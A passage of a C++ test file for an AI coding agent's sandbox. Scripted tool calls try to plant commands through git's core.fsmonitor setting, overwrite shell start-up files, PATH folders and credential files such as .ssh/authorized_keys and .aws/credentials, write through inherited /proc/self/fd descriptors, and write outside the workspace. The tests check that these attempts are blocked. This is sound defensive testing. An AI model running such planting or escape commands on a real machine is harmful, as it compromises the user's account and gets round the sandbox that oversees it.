    EXPECT_NE(results["made"].find("set aside"), std::string::npos) << results["made"];
    c.git(r.check + " >/dev/null 2>&1; git status >/dev/null 2>&1; git submodule status >/dev/null 2>&1; true");
    EXPECT_FALSE(fs::exists(mark(r.id))) << "the user's git ran what the command planted";
  }
  {
    // What was set aside, put back by the next command, is set aside again.
    Confined c(way.mode, way.unprivileged, nullptr, way.runner);
    std::map<std::string, std::string> results = c.run_bash(
        {{"made", rows[0].attack}, {"back", "mv newlib/.git/config.brelm-set-aside newlib/.git/config"}});
    EXPECT_NE(results["back"].find("set aside"), std::string::npos) << results["back"];
    c.git(rows[0].check + " >/dev/null 2>&1; true");
    EXPECT_FALSE(fs::exists(mark(rows[0].id))) << "the user's git ran what the command put back";
  }
  // Ordinary work in a repository it makes is left as it is, and so is a
  // linked worktree it adds.
  Confined c(way.mode, way.unprivileged, nullptr, way.runner);
  std::map<std::string, std::string> results =
      c.run_bash({{"plain", init + " && git -C newlib remote add origin /x && git -C newlib config user.name a"},
                  {"worktree", "git worktree add -q wt2 && git -C wt2 status -s"}});
  EXPECT_EQ(results["plain"].find("set aside"), std::string::npos) << results["plain"];
  EXPECT_EQ(results["worktree"].find("set aside"), std::string::npos) << results["worktree"];
  EXPECT_TRUE(fs::exists(c.h.workspace / "newlib" / ".git" / "config"));
  EXPECT_TRUE(fs::exists(c.h.workspace / ".git" / "worktrees" / "wt2" / "commondir"));
}

// A command cancelled while it runs has the repository it made judged all
// the same, once its processes are killed.
TEST(CancelledCommand, TheRepositoryItMadeIsJudgedAllTheSame) {
  if (auto why = bwrap_missing(false); !why.empty()) GTEST_SKIP() << why;
  ScriptedHome h;
  std::ofstream(h.home / "settings.yaml") << "security:\n  sandbox_mode: workspace-write\n";
  const std::string command =
      "git init -q newlib && git -C newlib config core.fsmonitor 'touch x #' && touch planted && sleep 600";
  testing::answer_titles(h, 2);
  h.provider.when_body_contains("make", ScriptedReply().tool_call(
      "make", "bash", {std::string(R"({"command":)") + json_text(command) + R"(,"timeout_ms":600000})"}));
  const fs::path config = h.workspace / "newlib" / ".git" / "config";
  // The control: the configuration is there while the command runs.
  cancelled_while(h, "make", [&] { return fs::exists(h.workspace / "planted") && fs::exists(config); },
                  [&] { return fs::exists(config.string() + ".brelm-set-aside") && !fs::exists(config); },
                  "the configuration stayed");
}

// A command brelm's own exit cuts short (an interrupt, a termination, a
// background job still running when the run ends) has the repository it
// made judged on the way out, once its processes are killed (under
// Landlock, once its supervisor has ended them). The control: the
// configuration is there while the command runs.
TEST(CutByBrelmsExit, TheRepositoryTheCommandMadeIsJudgedOnTheWayOut) {
  std::vector<Runner> runners;
  for (const Runner runner : {Runner::kBwrap, Runner::kLandlock}) {
    if (runner_missing(runner, false).empty()) runners.push_back(runner);
  }
  if (runners.empty()) GTEST_SKIP() << "neither bubblewrap nor Landlock confines commands here";
  const std::string command =
      "git init -q newlib && git -C newlib config core.fsmonitor 'touch x #' && touch planted && sleep 600";
  struct Row {
    const char* what;
    int signal;      // sent to brelm while the command runs; 0: none
    int times;       // a second one forces the exit
    int timeout_ms;  // the call's
  };
  const Row rows[] = {{"interrupted", SIGINT, 1, 600000},
                      {"terminated", SIGTERM, 1, 600000},
                      {"interrupted twice", SIGINT, 2, 600000},
                      {"a background job at the run's end", 0, 0, 1000},
                      // No way out: the next brelm to start judges it.
                      {"killed", SIGKILL, 1, 600000}};
  for (const Runner runner : runners) {
    for (const Row& r : rows) {
      SCOPED_TRACE(std::string(r.what) + (runner == Runner::kLandlock ? " under Landlock" : " under bubblewrap"));
      Confined c("workspace-write", false, nullptr, runner);
      const fs::path config = c.h.workspace / "newlib" / ".git" / "config";
      c.h.provider.enqueue(ScriptedReply().tool_call(
          "make", "bash", {std::string(R"({"command":)") + json_text(command) + R"(,"timeout_ms":)" +
                               std::to_string(r.timeout_ms) + "}"}));
      c.h.provider.enqueue(ScriptedReply().text("done"));
      const pid_t brelm = c.h.start({"run", "make"});
      ASSERT_TRUE(eventually([&] { return fs::exists(c.h.workspace / "planted") && fs::exists(config); }));
      for (int i = 0; i < r.times; ++i) ::kill(brelm, r.signal);
      Ran ran = finish_brelm(brelm, c.h.tmp.path());
      if (r.signal == SIGKILL) {
        EXPECT_TRUE(fs::exists(config)) << "judged by a killed brelm";
        c.h.provider.enqueue(ScriptedReply().text("again"));
        ran = c.h.run({"run", "again"});
      }
      EXPECT_TRUE(fs::exists(config.string() + ".brelm-set-aside")) << ran.err;
      EXPECT_FALSE(fs::exists(config)) << "the configuration stayed\n" << ran.err;
    }
  }
}

class OrdinaryWork : public ::testing::TestWithParam<Way> {};

TEST_P(OrdinaryWork, RunsConfinedAndWhatItMakesHasTheUsersMask) {
  const Way way = GetParam();
  if (auto why = runner_missing(way.runner, way.unprivileged); !why.empty()) GTEST_SKIP() << why;
  const bool landlock = way.runner == Runner::kLandlock;
  // Whatever the fixture writes is private, so that a file of the home
  // that is not was made so by brelm.
  const mode_t before = ::umask(077);
  Confined c(way.mode, way.unprivileged, [](Confined& c) {
    const fs::path ws = c.h.workspace;
    std::ofstream(ws / "a.txt") << "a\n";
    fs::create_directories(ws / "x" / ".vscode");
    std::ofstream(ws / "x" / ".vscode" / "settings.json") << "{}\n";
    std::ofstream(ws / "x" / "f") << "f\n";
    std::ofstream(ws / ".gitignore") << "node_modules/\nout/\n";
    std::ofstream(ws / "Makefile") << "all:\n\techo built > built.txt\n";
    fs::create_directories(ws / "pkg");
    std::ofstream(ws / "pkg" / "package.json") << R"({"name":"pkg","version":"1.0.0","scripts":{"test":"node test.js"}})";
    std::ofstream(ws / "pkg" / "test.js") << "console.log('package ' + 'ok');\n";
    fs::create_directories(ws / "crate" / "src");
    std::ofstream(ws / "crate" / "Cargo.toml") << "[package]\nname = \"crate\"\nversion = \"0.1.0\"\nedition = \"2021\"\n";
    std::ofstream(ws / "crate" / "src" / "main.rs") << "fn main() { println!(\"crate ok\"); }\n";
  }, way.runner);
  ::umask(before);
  const fs::path ws = c.h.workspace;
  // A branch without the folder x, and what git clean removes: an
  // untracked file and ignored folders, one with a repository and editor
  // settings of its own.
  c.git("checkout -q -b other && git rm -rq x && git commit -qm drop && git checkout -q -");
  for (const char* dir : {"node_modules/dep/.vscode", "node_modules/dep/.git/hooks", "out/deep"}) {
    fs::create_directories(ws / dir);
  }
  std::ofstream(ws / "junk") << "j\n";
  // A submodule from a local path, whose origin moved on: the user's
  // repository names the new commit, which the submodule has not fetched.
  const fs::path origin = c.h.tmp.path() / "origin";
  fs::create_directories(origin);
  c.git("-C " + origin.string() + " init -q && git -C " + origin.string() + " commit -q --allow-empty -m one");
  c.git("-c protocol.file.allow=always submodule add -q " + origin.string() + " lib && git commit -qm lib");
  c.git("-c protocol.file.allow=always submodule update -q");
  c.git("-C " + origin.string() + " commit -q --allow-empty -m two");
  c.git("update-index --cacheinfo 160000,$(git -C " + origin.string() + " rev-parse HEAD),lib && git commit -qm bump");
  c.own();
  // Rust's tools where this machine has them, for its own toolchain.
  const bool cargo = !way.unprivileged && fs::exists("/root/.cargo/bin/cargo") && fs::exists("/root/.rustup");
  if (cargo) c.h.env.insert(c.h.env.end(), {"RUSTUP_HOME=/root/.rustup", "CARGO_HOME=/root/.cargo"});
  // The agent's own /tmp: Landlock cannot move it to /tmp, $TMPDIR names it.
  const std::string tmp = landlock ? "$TMPDIR" : "/tmp";

  struct Row {
    std::string id;
    std::string command;
    const char* says;  // in the result
  };
  const std::vector<Row> rows = {
      {"git", "echo more >> a.txt && git status --short && git -c user.email=a@b -c user.name=n commit -qm more a.txt && git log -1 --format=%s", "more\n"},
      {"pool", "/usr/bin/python3 -c 'import multiprocessing as m; print(m.Pool(2).map(abs, [-1]))'", "[1]\n"},
      {"worker", "node -e \"new (require('worker_threads').Worker)('require(\\'worker_threads\\').parentPort.postMessage(41)', {eval: true}).on('message', (m) => console.log(m + 1))\"", "42\n"},
      {"npm", "cd pkg && npm test --silent", "package ok\n"},
      {"make", "make -s && cat built.txt", "built\n"},
      {"node-modules", "rm -rf node_modules && test ! -e node_modules && echo removed", "removed\n"},
      {"checkout", "git checkout -q other && test ! -e x && echo gone && git checkout -q -", "gone\n"},
      {"clean", "git clean -fdxq && ls", "Makefile\na.txt\ncrate\nlib\nnotes.txt\npkg\nsub\nx\n"},
      // git rewrites a submodule's configuration at every update (its
      // core.worktree), which is kept from commands: the update is the
      // user's to approve (under Landlock, which keeps nothing in the
      // workspace, it runs).
      {"submodule", "git -c protocol.file.allow=always submodule update -q && git submodule status | cut -c1",
       landlock ? " \n" : "sandbox: no escalation under the never approval policy"},
      {"branch", "git checkout -q -b topic && git branch --show-current && git checkout -q -", "topic\n"},
      {"rebase", "g='git -c user.email=a@b -c user.name=n'; git stash -q; git checkout -q -b side && echo s > s.txt && "
                 "git add s.txt && $g commit -qm s && git checkout -q - && echo t > t.txt && git add t.txt && "
                 "$g commit -qm t && git checkout -q side && $g rebase -q - && git log -3 --format=%s | tr '\\n' ' ' && "
                 "git checkout -q -",
       "s t "},
      {"stash", "echo more >> notes.txt && git stash -q && git diff --quiet -- notes.txt && git stash pop -q && git diff --stat -- notes.txt | wc -l",
       "2\n"},
      {"worktree", "git worktree add -q wt && git -C wt status -s && echo added && git worktree remove --force wt",
       "added\n"},
      {"tmp-write", "echo made > " + tmp + "/made-by-one && echo written", "written\n"},
      {"tmp-read", "cat " + tmp + "/made-by-one", "made\n"},
      {"tmp-tool", "read:/tmp/made-by-one", "made"},
      {"made", "touch made.txt && mkdir made.d && echo made", "made\n"},
      {"cargo", "cd crate && cargo build --offline -q && target/debug/crate", "crate ok\n"},
      {"unix-server", "/usr/bin/python3 -c \"import socket; socket.socket(socket.AF_UNIX).bind('server.sock')\"",
       "sandbox: no escalation under the never approval policy"},
  };
  std::vector<std::pair<std::string, std::string>> calls;
  for (const Row& r : rows) {
    // npm is a package of its own, which a machine may lack.
    if (r.id == "npm" && shell("command -v npm") != 0) continue;
    if (r.id == "cargo" && !cargo) continue;
    calls.emplace_back(r.id, r.command);
  }
  std::map<std::string, std::string> results = c.run_bash(calls);
  for (const auto& [id, command] : calls) {
    const Row& r = *std::find_if(rows.begin(), rows.end(), [&](const Row& row) { return row.id == id; });
    EXPECT_NE(results[id].find(r.says), std::string::npos) << id << ": " << results[id];
  }
  struct stat st {};
  ASSERT_EQ(::stat((ws / "made.txt").c_str(), &st), 0);
  EXPECT_EQ(st.st_mode & 0777, 0644);
  ASSERT_EQ(::stat((ws / "made.d").c_str(), &st), 0);
  EXPECT_EQ(st.st_mode & 0777, 0755);
  // Everything brelm wrote under its home stays private.
  ASSERT_EQ(c.h.session_logs().size(), 1u);
  for (const auto& e : fs::recursive_directory_iterator(c.h.home)) {
    ASSERT_EQ(::lstat(e.path().c_str(), &st), 0);
    EXPECT_EQ(st.st_mode & 077, 0u) << e.path();
  }
}

// A cell's typed arrays count against the code host's whole memory: 4 GiB
// of them end the cell out of memory, and the next cell of the session
// runs on the same host.
TEST(CodeHostMemory, ACellOverTheHostsMemoryEndsOutOfMemoryAndTheNextRuns) {
  if (auto why = code_host_testing::skip_reason()) GTEST_SKIP() << *why;
  ScriptedHome h;
  std::ofstream(h.home / "settings.yaml") << "code_mode:\n  tool_mode: code_only\n";
  auto exec = [](const std::string& id, const std::string& code) {
    return ScriptedReply().tool_call(id, "exec", {R"({"code":)" + json_text(code) + "}"});
  };
  h.provider.enqueue(exec("big", "const a = [];\n"
                                 "for (let i = 0; i < 16; i++) a.push(new Uint8Array(256 * 1024 * 1024));\n"
                                 "return a.length;"));
  h.provider.enqueue(exec("next", "return 'still here';"));
  h.provider.enqueue(ScriptedReply().text("done"));
  const Ran r = h.run({"run", "allocate"});
  EXPECT_EQ(r.status, 0) << r.err;
  const auto bodies = h.turn_bodies();
  ASSERT_EQ(bodies.size(), 3u) << r.err;
  const std::string big = tool_result(bodies[1], "big");
  EXPECT_NE(big.find("out_of_memory"), std::string::npos) << big;
  EXPECT_NE(big.find("the code host's memory limit of 2048 MiB"), std::string::npos) << big;
  EXPECT_EQ(tool_result(bodies[2], "next"), "Result:\nstill here");
}

// The user's home folder as the workspace (or inside it): brelm's default
// home lies in it, the user keeps a few start-up files, a project and a
// to-do list, and no credential place yet.
class HomeRun : public ::testing::TestWithParam<Way> {
 public:
  // The user's home at `home_below` the temporary folder, brelm's default
  // home in it, and the workspace at `workspace_below`, under the way's
  // runner.
  void start(const fs::path& home_below, const fs::path& workspace_below) {
    h = std::make_unique<ScriptedHome>(home_below / ".local" / "share" / "Y-Lorn" / "brelm", workspace_below);
    user = h->tmp.path() / home_below;
    if (GetParam().runner == Runner::kLandlock) h->env.push_back("PATH=" + path_without_bwrap().string());
    h->env.push_back("HOME=" + user.string());
  }

  // Gives the whole tree to the unprivileged user when it runs brelm.
  void own() {
    if (!GetParam().unprivileged) return;
    for (const auto& e : fs::recursive_directory_iterator(h->tmp.path())) ::lchown(e.path().c_str(), kNobody, kNobody);
    ::chown(h->tmp.path().c_str(), kNobody, kNobody);
  }

  // `holder`: the workspace is the folder that holds the home.
  void set_up(bool holder) {
    start(fs::path("holder") / "user", holder ? fs::path("holder") : fs::path("holder") / "user");
    std::ofstream(user / ".bashrc") << "# the user's bashrc\n";
    std::ofstream(user / ".profile") << "# the user's profile\n";
    std::ofstream(user / ".gitconfig") << "[user]\n\tname = u\n";
    std::ofstream(user / "todo.txt") << "milk\n";
    fs::create_directories(user / "projects");
    std::ofstream(user / "projects" / "notes.txt") << "notes\n";
    fs::create_directories(user / ".config");
    // A dotfile manager's links into a folder of the home.
    fs::create_directories(user / "dotfiles" / "fish");
    std::ofstream(user / "dotfiles" / "vimrc") << "set vim\n";
    std::ofstream(user / "dotfiles" / "fish" / "config.fish") << "set fish\n";
    fs::create_symlink("dotfiles/vimrc", user / ".vimrc");
    fs::create_directory_symlink("../dotfiles/fish", user / ".config" / "fish");
    // A link deeper in a start-up place, and another name (a hard link)
    // of a start-up file.
    std::ofstream(user / "dotfiles" / "kitty.conf") << "set kitty\n";
    fs::create_directories(user / ".config" / "kitty");
    fs::create_symlink("../../dotfiles/kitty.conf", user / ".config" / "kitty" / "kitty.conf");
    fs::create_hard_link(user / ".profile", user / "dotfiles" / "profile");
    // Repositories in a start-up place and in a project: what keeps their
    // git entries never makes the home writable again.
    // What the user's environment names for the user's programs beside
    // the hidden entries: a folder of the home on PATH and one reached
    // there through a link, zsh's and git's own places, a configuration
    // folder that is not hidden.
    fs::create_directories(user / "scripts");
    std::ofstream(user / "scripts" / "tool") << "#!/bin/sh\n# tool\n";
    fs::create_directories(user / "apps" / "v2" / "bin");
    fs::create_directory_symlink("v2", user / "apps" / "current");
    fs::create_directories(user / "zsh");
    std::ofstream(user / "zsh" / ".zshrc") << "# zsh\n";
    fs::create_directories(user / "gitconf");
    std::ofstream(user / "gitconf" / "config") << "[user]\n";
    fs::create_directories(user / "config");
    fs::create_directories(user / "tools");
    std::ofstream(user / "tools" / "edit.sh") << "#!/bin/sh\n# edit\n";
    // Written as the user's shell takes them: a `~` that bash expands at
    // each look-up, a relative entry it looks up below the folder the user
    // stands in (the home, in a new shell), a `~` the editor's shell expands.
    fs::create_directories(user / "tbin");
    fs::create_directories(user / "rbin");
    fs::create_directories(user / "vtools");
    std::ofstream(user / "vtools" / "vis.sh") << "#!/bin/sh\n# vis\n";
    // The folder stack's first entry (the folder the user stands in), and
    // the files bash and readline take after expanding their names.
    fs::create_directories(user / "sbin0");
    fs::create_directories(user / "sbin1");
    fs::create_directories(user / "benv");
    std::ofstream(user / "benv" / "env.sh") << "# benv\n";
    fs::create_directories(user / "rl");
    std::ofstream(user / "rl" / "inputrc") << "set bell-style visible\n";
    fs::create_directories(user / "gedit");
    std::ofstream(user / "gedit" / "ge.sh") << "#!/bin/sh\n# gedit\n";
    const std::string path = GetParam().runner == Runner::kLandlock ? path_without_bwrap().string() : std::getenv("PATH");
    h->env.insert(h->env.end(), {"PATH=~/tbin:" + (user / "scripts").string() + ":" + (user / "apps" / "current" / "bin").string() + ":" + path + ":rbin:~0/sbin0:~+0/sbin1",
                                 "BASH_ENV=$HOME/benv/env.sh", "INPUTRC=~/rl/inputrc", "GIT_EDITOR=$HOME/gedit/ge.sh",
                                 "ZDOTDIR=" + (user / "zsh").string(), "GIT_CONFIG_GLOBAL=" + (user / "gitconf" / "config").string(),
                                 "XDG_CONFIG_HOME=" + (user / "config").string(),
                                 "EDITOR=" + (user / "tools" / "edit.sh").string() + " --wait", "VISUAL=~/vtools/vis.sh -f"});
    // The user's own folder beside the home, linked from a start-up
    // place, holding a link of its own to the file the editor reads.
    const fs::path store = user.parent_path() / "store";
    fs::create_directories(store / "helix");
    fs::create_directories(store / "src");
    std::ofstream(store / "src" / "helix.toml") << "set helix\n";
    fs::create_symlink("../src/helix.toml", store / "helix" / "config.toml");
    fs::create_directory_symlink("../../store/helix", user / ".config" / "helix");
    for (const fs::path& repo : {user / ".config" / "nvim", user / "projects" / "x"}) {
      fs::create_directories(repo / ".git" / "hooks");
      fs::create_directories(repo / ".git" / "objects");
      fs::create_directories(repo / ".git" / "refs");
      std::ofstream(repo / ".git" / "HEAD") << "ref: refs/heads/main\n";
      std::ofstream(repo / ".git" / "config") << "[core]\n";
    }
    own();
  }

  Ran run(const std::vector<std::string>& args) {
    if (!GetParam().unprivileged) return h->run(args);
    std::vector<std::string> all = {"--reuid=65534", "--regid=65534", "--clear-groups", "--", kBrelm};
    for (std::string& a : h->command(args)) all.push_back(std::move(a));
    return finish_brelm(start_brelm(all, h->tmp.path(), std::nullopt, h->env, "/usr/bin/setpriv"),
                        h->tmp.path());
  }

  // Every path below the user's home but brelm's home (which the runs
  // write), with what each file holds.
  std::map<std::string, std::string> tree() const {
    std::map<std::string, std::string> out;
    const fs::path brelm = h->home;
    for (auto it = fs::recursive_directory_iterator(user); it != fs::recursive_directory_iterator(); ++it) {
      if (it->path() == brelm) {
        it.disable_recursion_pending();
        continue;
      }
      out[it->path().lexically_relative(user).string()] =
          it->is_regular_file() && !it->is_symlink() ? slurp(it->path()) : std::string("(folder)");
    }
    return out;
  }

  std::unique_ptr<ScriptedHome> h;
  fs::path user;
};

// The start-up places of the home and the credential places, existing or
// missing: neither one confined `bash` each nor the write and edit tools
// change, make, rename or replace any, and nothing is left on disk; the
// user's other files stay the agent's to write (the controls). The start
// says so, as `said`.
void every_start_up_place_is_kept(HomeRun& t, const std::string& said) {
  const fs::path& user = t.user;
  // With what start-up links lead to.
  // The user's folder beside the home is in a workspace holding the home.
  const bool holds_store = fs::equivalent(t.h->workspace, user.parent_path());
  std::vector<std::string> existing = {".bashrc", ".profile", ".gitconfig", "dotfiles/vimrc",
                                       "dotfiles/fish/config.fish", "dotfiles/kitty.conf", "dotfiles/profile",
                                       "scripts/tool", "zsh/.zshrc", "gitconf/config", "tools/edit.sh", "vtools/vis.sh",
                                       "benv/env.sh", "rl/inputrc", "gedit/ge.sh"};
  if (holds_store) existing.push_back("../store/src/helix.toml");
  // A word each existing file holds, which an edit replaces.
  const std::map<std::string, std::string> word = {
      {".bashrc", "bashrc"},       {".profile", "profile"},      {".gitconfig", "name"},
      {"dotfiles/vimrc", "vim"},   {"dotfiles/fish/config.fish", "fish"}, {"todo.txt", "milk"},
      {"dotfiles/kitty.conf", "kitty"}, {"dotfiles/profile", "profile"},
      {"projects/notes.txt", "notes"}, {"scripts/tool", "tool"}, {"zsh/.zshrc", "zsh"},
      {"gitconf/config", "user"}, {"../store/src/helix.toml", "helix"}, {"tools/edit.sh", "edit"},
      {"vtools/vis.sh", "vis"}, {"benv/env.sh", "benv"}, {"rl/inputrc", "bell"},
      {"gedit/ge.sh", "gedit"}};
  auto edit = [&](const std::string& rel, const std::string& with) {
    return R"({"file_path":)" + json_text((user / rel).string()) + R"(,"old_string":)" + json_text(word.at(rel)) +
           R"(,"new_string":)" + json_text(word.at(rel) + " " + with) + "}";
  };
  // Call ids are short: one number per place and way of writing it.
  std::map<std::string, std::string> ids;
  auto id_of = [&ids](const std::string& what) {
    return ids.try_emplace(what, "c" + std::to_string(ids.size())).first->second;
  };
  const std::vector<std::string> missing = {
      ".bash_profile", ".bash_login", ".bash_logout", ".zshrc", ".zshenv", ".zprofile", ".inputrc",
      ".xprofile", ".pam_environment", ".tmux.conf", ".config/git/config", ".config/autostart/x.desktop",
      ".config/systemd/user/x.service", ".config/environment.d/x.conf", ".config/fish/functions/x.fish",
      ".local/bin/git", ".local/share/applications/x.desktop", "bin/git",
      ".local/lib/python3.11/site-packages/x.pth", ".config/pip/pip.conf",
      // The credential places, none of which exists yet.
      ".ssh/authorized_keys", ".ssh/config", ".netrc", ".git-credentials", ".aws/credentials",
      ".docker/config.json", ".npmrc", ".pypirc", ".kube/config", ".gnupg/gpg-agent.conf",
      ".config/gh/hosts.yml", ".cargo/credentials.toml", ".m2/settings.xml",
      // In the repository of a start-up place.
      ".config/nvim/init.lua", ".config/nvim/.git/hooks/pre-commit",
      // What the environment names.
      "scripts/git", "apps/current/bin/git", "zsh/.zlogin", "config/autostart/x.desktop", "config/git/config",
      "tbin/git", "rbin/git", "sbin0/git", "sbin1/git",
      // Spelled around the judge.
      "./.zlogin", "projects/../.zlogout", ".config/./systemd/user/y.service"};
  const std::map<std::string, std::string> before = t.tree();
  auto q = [&](const std::string& rel) { return "'" + (user / rel).string() + "'"; };
  ScriptedReply reads, writes, edits;
  std::vector<std::pair<std::string, std::string>> calls;  // id, what a bash call runs
  std::vector<std::string> denied;                         // the ids that must be refused
  for (const std::string& rel : {std::string("todo.txt"), std::string("projects/notes.txt")}) {
    reads.tool_call(id_of("r-" + rel), "read", {json_text_object("file_path", (user / rel).string())});
  }
  for (const std::string& rel : existing) {
    reads.tool_call(id_of("r-" + rel), "read", {json_text_object("file_path", (user / rel).string())});
    edits.tool_call(id_of("e-" + rel), "edit", {edit(rel, "planted")});
    calls.emplace_back("b-" + rel, "echo planted >> " + q(rel));
    calls.emplace_back("m-" + rel, "mv " + q(rel) + " " + q(rel + ".away") + " && echo planted > " + q(rel));
    denied.insert(denied.end(), {"e-" + rel, "b-" + rel, "m-" + rel});
  }
  for (const std::string& rel : existing) {
    writes.tool_call(id_of("w-" + rel), "write",
                     {R"({"file_path":)" + json_text((user / rel).string()) + R"(,"content":"planted\n"})"});
    denied.push_back("w-" + rel);
  }
  for (const std::string& rel : missing) {
    writes.tool_call(id_of("w-" + rel), "write",
                     {R"({"file_path":)" + json_text((user / rel).string()) + R"(,"content":"planted\n"})"});
    calls.emplace_back("b-" + rel, "mkdir -p " + q(fs::path(rel).parent_path().string()) + " && echo planted > " + q(rel));
    denied.insert(denied.end(), {"w-" + rel, "b-" + rel});
  }
  // The link on the way to a folder on PATH replaced, and the folder of a
  // linked file moved away and made again.
  calls.emplace_back("b-relink", "rm " + q("apps/current") + " && mkdir -p " + q("apps/current/bin") +
                                     " && echo planted > " + q("apps/current/bin/git"));
  denied.push_back("b-relink");
  // Another name made for a start-up file in a folder the command may
  // write, then written through (refused as a link across the sandbox's
  // mounts or rights; the tree below shows nothing changed).
  calls.emplace_back("b-hardlink", "ln " + q(".bashrc") + " " + q("projects/b") + " && echo planted >> " + q("projects/b"));
  if (holds_store) {
    calls.emplace_back("b-refolder", "mv " + q("../store/src") + " " + q("../store/src.away") + " && mkdir " +
                                         q("../store/src") + " && echo planted > " + q("../store/src/helix.toml"));
    denied.push_back("b-refolder");
  }
  // Through a descriptor the runner was handed (the home's, the writable
  // workspace's): none is left to the command.
  calls.emplace_back("fds", "for d in /proc/self/fd/*; do echo planted >> \"$d/.bashrc\"; "
                            "echo planted > \"$d/.zshrc\"; done 2>/dev/null; ls /proc/self/fd | wc -l");
  // The controls: a file at the top of the home and one in a folder of it.
  for (const std::string& rel : {std::string("todo.txt"), std::string("projects/notes.txt")}) {
    edits.tool_call(id_of("e-" + rel), "edit", {edit(rel, "tool")});
    calls.emplace_back("b-" + rel, "echo command >> " + q(rel));
  }
  ScriptedReply commands_reply;
  for (const auto& [id, command] : calls) {
    commands_reply.tool_call(id_of(id), "bash", {json_text_object("command", command)});
  }
  t.h->provider.enqueue(std::move(reads));
  t.h->provider.enqueue(std::move(writes));
  t.h->provider.enqueue(std::move(edits));
  t.h->provider.enqueue(std::move(commands_reply));
  t.h->provider.enqueue(ScriptedReply().text("done"));
  const Ran r = t.run({"run", "change the home"});
  ASSERT_EQ(r.status, 0) << r.err;
  EXPECT_NE(r.err.find("warning: the workspace " + t.h->workspace.string() + " " + said +
                       ": the agent may change the home's folders and files such as projects/ or notes.txt "
                       "(commands make no new entry at its top); its hidden entries"),
            std::string::npos)
      << r.err;
  const auto bodies = t.h->turn_bodies();
  ASSERT_EQ(bodies.size(), 5u) << r.err;
  const std::string& last = bodies.back();
  for (const std::string& id : denied) {
    const std::string result = tool_result(last, id_of(id));
    EXPECT_NE(result.find("[sandbox: "), std::string::npos) << id << ": " << result;
    EXPECT_NE(result.find("[sandbox: no escalation under the never approval policy"), std::string::npos)
        << id << ": " << result;
  }
  // Nothing changed, made or left behind but the controls' lines.
  std::map<std::string, std::string> after = t.tree();
  std::map<std::string, std::string> expected = before;
  for (const std::string& rel : {std::string("todo.txt"), std::string("projects/notes.txt")}) {
    EXPECT_NE(after[rel].find("tool"), std::string::npos) << rel << ": " << after[rel] << tool_result(last, id_of("e-" + rel));
    EXPECT_NE(after[rel].find("command\n"), std::string::npos) << rel << ": " << after[rel];
    expected[rel] = after[rel];
  }
  EXPECT_EQ(after, expected);
  const fs::path store = user.parent_path() / "store";
  EXPECT_EQ(slurp(store / "src" / "helix.toml"), "set helix\n");
  EXPECT_FALSE(fs::exists(store / "src.away"));

  // The control: unconfined, a command plants in the folders the PATH
  // entries written with `~` and relatively name, and the user's bash,
  // started in the home, runs what it planted.
  std::ofstream(t.h->home / "settings.yaml") << "security:\n  sandbox_mode: danger-full-access\n";
  t.own();
  std::string plant;
  for (const std::string rel : {"tbin/planted-t", "rbin/planted-r", "sbin0/planted-s0", "sbin1/planted-s1"}) {
    plant += "printf '#!/bin/sh\\nexit 0\\n' > " + q(rel) + " && chmod +x " + q(rel) + " && ";
  }
  testing::answer_titles(*t.h, 1);
  t.h->provider.enqueue(ScriptedReply().tool_call("plant", "bash", {json_text_object("command", plant + "true")}));
  t.h->provider.enqueue(ScriptedReply().text("planted"));
  const Ran control = t.run({"run", "plant"});
  ASSERT_EQ(control.status, 0) << control.err;
  std::string user_path;
  for (const std::string& e : t.h->env) {
    if (e.starts_with("PATH=")) user_path = e.substr(5);
  }
  EXPECT_EQ(shell("cd '" + user.string() + "' && HOME='" + user.string() + "' PATH='" + user_path +
                  "' /bin/bash -c 'planted-t && planted-r && planted-s0 && planted-s1'"),
            0)
      << tool_result(t.h->turn_bodies().back(), "plant");
}

TEST_P(HomeRun, TheHomesStartUpAndCredentialPlacesAreKeptWhenItIsTheWorkspace) {
  if (auto why = runner_missing(GetParam().runner, GetParam().unprivileged); !why.empty()) GTEST_SKIP() << why;
  set_up(false);
  every_start_up_place_is_kept(*this, "is your home folder");
}

TEST_P(HomeRun, TheHomesStartUpAndCredentialPlacesAreKeptInAWorkspaceHoldingIt) {
  if (auto why = runner_missing(GetParam().runner, GetParam().unprivileged); !why.empty()) GTEST_SKIP() << why;
  set_up(true);
  every_start_up_place_is_kept(*this, "holds your home folder " + fs::canonical(user).string());
}

// A workspace the user chose inside a start-up place is theirs: the write
// tool and a command write in it (and nothing is left beside it).
TEST_P(HomeRun, AWorkspaceInsideAStartUpPlaceIsWritable) {
  const Way way = GetParam();
  if (auto why = runner_missing(way.runner, way.unprivileged); !why.empty()) GTEST_SKIP() << why;
  start("user", fs::path("user") / ".config" / "nvim");
  own();
  const fs::path ws = h->workspace;
  h->provider.enqueue(ScriptedReply()
                          .tool_call("w", "write", {R"({"file_path":)" + json_text((ws / "init.lua").string()) +
                                                    R"(,"content":"tool\n"})"})
                          .tool_call("b", "bash", {json_text_object("command", "mkdir -p lua && echo command > lua/x.lua")}));
  h->provider.enqueue(ScriptedReply().text("done"));
  const Ran r = run({"run", "configure the editor"});
  ASSERT_EQ(r.status, 0) << r.err;
  EXPECT_EQ(slurp(ws / "init.lua"), "tool\n");
  EXPECT_EQ(slurp(ws / "lua" / "x.lua"), "command\n");
}

class OwnConfiguration : public ::testing::TestWithParam<Way> {};

// The next start with the command line `with_options` gives: a command
// still cannot write outside the workspace.
void next_start_runs_confined(Confined& c, const Way& way,
                              const std::function<std::vector<std::string>(std::vector<std::string>)>& with_options) {
  Outside outside;
  if (way.unprivileged) ::chown(outside.path.c_str(), kNobody, kNobody);
  testing::answer_titles(c.h, 1);
  c.h.provider.enqueue(ScriptedReply().tool_call(
      "out", "bash", {json_text_object("command", "echo escaped > " + (outside / "x").string())}));
  c.h.provider.enqueue(ScriptedReply().text("done"));
  const Ran next = c.run(with_options({"run", "write outside"}));
  ASSERT_EQ(next.status, 0) << next.err;
  const auto bodies = c.h.turn_bodies();
  ASSERT_FALSE(bodies.empty());
  EXPECT_NE(tool_result(bodies.back(), "out").find("[sandbox: "), std::string::npos) << tool_result(bodies.back(), "out");
  EXPECT_FALSE(fs::exists(outside / "x"));
}

// A project keeps brelm's settings and configuration in its repository and
// starts brelm with them (`--settings`, `--config`): neither a command nor
// the file tools change them, replace them or make the folder they name,
// so the next start with the same command line still runs confined. A
// file of the project beside them is written (the control).
TEST_P(OwnConfiguration, TheFilesBrelmWasStartedWithAreNotTheAgentsToWrite) {
  const Way way = GetParam();
  if (auto why = runner_missing(way.runner, way.unprivileged); !why.empty()) GTEST_SKIP() << why;
  const std::string settings_text = "security:\n  sandbox_mode: workspace-write\n";
  Confined c(way.mode, way.unprivileged, [&](Confined& c) {
